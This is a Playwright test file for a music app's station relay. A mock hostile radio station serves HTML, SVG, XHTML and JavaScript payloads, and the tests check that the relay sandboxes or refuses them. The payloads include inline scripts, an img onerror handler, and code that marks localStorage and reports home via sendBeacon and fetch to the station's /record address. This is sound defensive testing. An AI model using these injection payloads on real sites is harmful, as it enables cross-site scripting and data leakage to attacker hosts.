// A station is a third party. This one answers its page, its song list and its songs with HTML,
// SVG, XHTML and JavaScript that would mark the app's storage and report home. Through the relay
// none of it may run on the app's origin or render as a page of it, and the app still plays what
// is really audio.
import { expect, test, type Page } from '@playwright/test';
import type { RunningServer } from '../server/app_server.ts';
import type { RecordingStation } from '../test_support/recording_station.ts';
import { startRecordingStation } from '../test_support/recording_station.ts';
import { DEMO_SONGS, renderWav } from '../station/songs.ts';
import { startAppForStation } from './app_for_station.ts';
import { appPermissions } from './screen_helpers.ts';

test.use({ permissions: appPermissions });

type Mode = 'html' | 'svg' | 'xhtml' | 'js';

/**
 * Both servers start once in beforeAll and are shared by the tests below. The station's handler
 * reads this variable on each request, by which time the awaited start has assigned it.
 */
let station: RecordingStation;
let app: RunningServer;
/**
 * The handler reads this on each request for / and /songs.json, so a test sets it before its first
 * navigation. The value outlives a test: one that depends on it must set it again. Songs take
 * their kind from the file extension instead.
 */
let mode: Mode = 'html';

/** What a script of the station would do on our origin: mark storage and report home. */
const attack = (home: string): string =>
  `console.log("PWNED " + location.href); try { localStorage.setItem("pwned", location.href); } catch (e) {}
   try { navigator.sendBeacon("${home}/record"); } catch (e) {} try { fetch("${home}/record"); } catch (e) {}
   try { postMessage("ran"); } catch (e) {}`;

/**
 * Gives the content type and the body as a pair. The extra text goes where each kind carries it
 * without breaking: element content in the markup kinds, a line comment in JavaScript. A line
 * break in it would end that comment and turn the rest into code.
 */
function documentOf(kind: Mode, home: string, extra = ''): [string, string] {
  const js = attack(home);
  switch (kind) {
    case 'html':
      // Three ways to run in one page: an inline script, a script fetched back through the relay,
      // and an error handler on an image that cannot load. The handler sits in a single-quoted
      // attribute, so a single quote in the script is written as an entity.
      return ['text/html; charset=utf-8', `<!doctype html><html><body><h1>Quarny27 Radio</h1><script>${js}</script>
<script src="/relay/songs/x.js"></script><img src="/nope" onerror='${js.replaceAll("'", '&#39;')}'>${extra}</body></html>`];
    case 'svg':
      return ['image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg"><script>${js}</script><text>${extra}</text></svg>`];
    // XHTML is parsed as XML, where a bare < or & in the script would count as markup. CDATA keeps
    // the script as text, and the slashes hide the CDATA marks from JavaScript.
    case 'xhtml':
      return ['application/xhtml+xml', `<html xmlns="http://www.w3.org/1999/xhtml"><body><script>//<![CDATA[
${js}
//]]></script><p>${extra}</p></body></html>`];
    case 'js':
      return ['text/javascript', `${js}\n// ${extra}`];
  }
}

/**
 * Given to documentOf for the answer to / and no other. The order matters to the Radio test: song
 * 0 is the HTML page posing as a song, song 1 the real audio.
 */
const SONG_MARKER = '<script>const SONGS = [{"file":"x.html","title":"Trap"},{"file":"ok.wav","title":"Fine"}];</script>';
const WAV = renderWav(DEMO_SONGS[0] ?? { title: 'x', file: 'x.wav', beat: 0.25, notes: [60, 64, 67] });

test.beforeAll(async () => {
  station = await startRecordingStation((r, res) => {
    const home = station.url;
    if (r.url === '/api/join') {
      res.writeHead(200, { 'Content-Type': 'text/html', 'Set-Cookie': 'q27_sess=hostile; Path=/' }).end(documentOf('html', home)[1]);
    } else if (r.url === '/') {
      const [type, body] = documentOf(mode, home, SONG_MARKER);
      res.writeHead(200, { 'Content-Type': type }).end(body);
    } else if (r.url === '/songs.json') {
      const [type, body] = documentOf(mode, home);
      // In html mode the charset parameter is dropped, so the bare text/html is tried here and the
      // longer form at /.
      res.writeHead(200, { 'Content-Type': mode === 'html' ? 'text/html' : type }).end(body);
    } else if (r.url === '/songs/ok.wav') {
      res.writeHead(200, { 'Content-Type': 'audio/wav', 'Content-Length': String(WAV.length) }).end(WAV);
    } else {
      // The extension picks the kind: /songs/x.svg gives svg, while /nope and /record have none
      // and get html. A query string after the extension also ends in html, as the pattern is tied
      // to the end of the address.
      const ext = /\.([a-z]+)$/u.exec(r.url)?.[1];
      const kind: Mode = ext === 'svg' ? 'svg' : ext === 'xhtml' ? 'xhtml' : ext === 'js' ? 'js' : 'html';
      const [type, body] = documentOf(kind, home);
      res.writeHead(200, { 'Content-Type': type }).end(body);
    }
  });
  // The app needs the station's address, so it starts second and is closed first.
  app = await startAppForStation(station.url);
});

test.afterAll(async () => {
  await app.close();
  await station.close();
});

/** Records every sign that a station script ran: its console line or its report home. */
function watchForStationScripts(page: Page): string[] {
  // The caller gets this same array and it fills while the test runs, so the watch must begin
  // before the first navigation and the check come at the end.
  const ran: string[] = [];
  page.context().on('console', (msg) => {
    if (msg.text().includes('PWNED')) ran.push(msg.text());
  });
  return ran;
}

/**
 * Nothing in these tests empties the station's request list, so a report made during one test
 * would also fail the checks of those after it.
 */
const reportsHome = (): string[] => station.requests.filter((r) => r.url.startsWith('/record')).map((r) => r.url);

async function appStorageMark(page: Page): Promise<string | null> {
  // Storage belongs to an origin, and a sandboxed answer has an opaque one with no access to it.
  // The page has to be on the app itself before the mark can be read.
  await page.goto(`${app.url}/`);
  return page.evaluate(() => localStorage.getItem('pwned'));
}

for (const kind of ['html', 'svg', 'xhtml', 'js'] as const) {
  test(`a station page and song list of ${kind} open as inert text in a sandbox`, async ({ page }) => {
    // Set inside the test, not in the loop: the loop finishes registering the four tests before
    // the first one runs, so setting it there would leave 'js' for all of them.
    mode = kind;
    const ran = watchForStationScripts(page);
    for (const p of ['/relay/', '/relay/songs.json']) {
      const res = await page.goto(`${app.url}${p}`);
      expect.soft(res?.headers()['content-security-policy'], p).toBe("sandbox; default-src 'none'");
      const shown = await page.evaluate(() => ({
        type: document.contentType,
        origin: window.origin,
        scripts: document.scripts.length,
        text: document.body?.innerText ?? '',
      }));
      // Shown as text in an opaque origin: the markup is visible as markup, no element exists.
      expect.soft(shown.type, p).toBe('text/plain');
      // An opaque origin reads as the string 'null', not as the value null.
      expect.soft(shown.origin, p).toBe('null');
      expect.soft(shown.scripts, p).toBe(0);
      // Shows that the station's body really arrived. An empty or failed page would pass the
      // script count and the storage check without proving anything.
      expect.soft(shown.text, p).toContain('PWNED');
    }
    expect(await appStorageMark(page)).toBeNull();
    expect(ran).toEqual([]);
    expect(reportsHome()).toEqual([]);
  });
}

test('songs of html, svg, xhtml and javascript are refused, and open as the relay\'s plain refusal', async ({ page }) => {
  const ran = watchForStationScripts(page);
  // The handler picks the kind from these extensions, so the mode left by an earlier test has no
  // effect here.
  for (const file of ['x.html', 'x.svg', 'x.xhtml', 'x.js']) {
    const res = await page.goto(`${app.url}/relay/songs/${file}`);
    expect.soft([res?.status(), res?.headers()['x-relay-error']], file).toEqual([502, 'not-audio']);
    const shown = await page.evaluate(() => ({ type: document.contentType, origin: window.origin, text: document.body?.innerText ?? '' }));
    // The whole text is compared, so a single character of the station's body in the refusal would
    // fail this.
    expect.soft(shown).toEqual({ type: 'text/plain', origin: 'null', text: 'Station relay: not-audio\n' });
  }
  expect(await appStorageMark(page)).toBeNull();
  expect(ran).toEqual([]);
  expect(reportsHome()).toEqual([]);
});

test('the app\'s own page cannot load a relayed answer as a script, a worker or a service worker', async ({ page }) => {
  // Makes / and /songs.json answer with JavaScript too, so all three addresses below carry a
  // script that could run.
  mode = 'js';
  const ran = watchForStationScripts(page);
  await page.goto(`${app.url}/`);
  await expect(page.getByTestId('tavrin-tab-bar')).toBeVisible();
  // The app's policy allows scripts from its own origin, /relay/ included: the answers' types must stop them.
  const outcomes = await page.evaluate(async (urls) => {
    const asScript = (src: string, type: string) =>
      new Promise<string>((resolve) => {
        const s = document.createElement('script');
        s.type = type;
        s.src = src;
        s.onload = () => resolve(`loaded ${type} ${src}`);
        s.onerror = () => resolve('refused');
        // Inserting the element starts the fetch, so its type, address and handlers are set before
        // this.
        document.head.append(s);
      });
    const asWorker = (src: string) =>
      new Promise<string>((resolve) => {
        const w = new Worker(src);
        w.onerror = () => resolve('refused');
        // The station's script posts a message when it runs, and this catches it. If neither event
        // came, the promise would stay open and the test would time out.
        w.onmessage = () => resolve(`ran worker ${src}`);
      });
    const asServiceWorker = (src: string) =>
      // Scoped to the script's own folder, the widest it may claim, so only its type can refuse it.
      navigator.serviceWorker.register(src, { scope: new URL('./', new URL(src, location.href)).pathname }).then(
        () => `registered ${src}`,
        () => 'refused',
      );
    const results: string[] = [];
    for (const u of urls) {
      results.push(await asScript(u, 'text/javascript'), await asScript(u, 'module'), await asWorker(u), await asServiceWorker(u));
    }
    return results;
  }, ['/relay/songs/x.js', '/relay/', '/relay/songs.json']);
  // Three addresses times four ways of loading make 12. A change to either needs a new number
  // here; an outcome other than 'refused' names the way and the address.
  expect.soft(outcomes).toEqual(Array.from({ length: 12 }, () => 'refused'));
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
  expect(ran).toEqual([]);
  expect(reportsHome()).toEqual([]);
});

test('the Radio tab lists the hostile station\'s songs, refuses its fake song and plays its real one', async ({ page }, testInfo) => {
  mode = 'html';
  const ran = watchForStationScripts(page);
  await page.goto(`${app.url}/`);
  await expect(page.getByTestId('tavrin-tab-bar')).toBeVisible();
  await page.getByTestId('tavrin-tab-radio').click();
  await expect(page.getByText('2 songs · tap one to play')).toBeVisible();
  await page.getByTestId('tavrin-radio-song-0').click();
  await expect(page.getByRole('status').getByText('Could not play Trap.')).toBeVisible();
  await expect(page.getByTestId('tavrin-radio-toggle')).toHaveAccessibleName('Play');
  await page.screenshot({ path: testInfo.outputPath('radio-hostile-refused.png') });
  // Playing a good song after the refused one shows that the refusal did not stop the player for
  // good, and that its message is cleared.
  await page.getByTestId('tavrin-radio-song-1').click();
  await expect(page.getByTestId('tavrin-radio-toggle')).toHaveAccessibleName('Pause');
  await expect(page.getByText('Could not play Trap.')).toHaveCount(0);
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
  expect(ran).toEqual([]);
  expect(reportsHome()).toEqual([]);
});
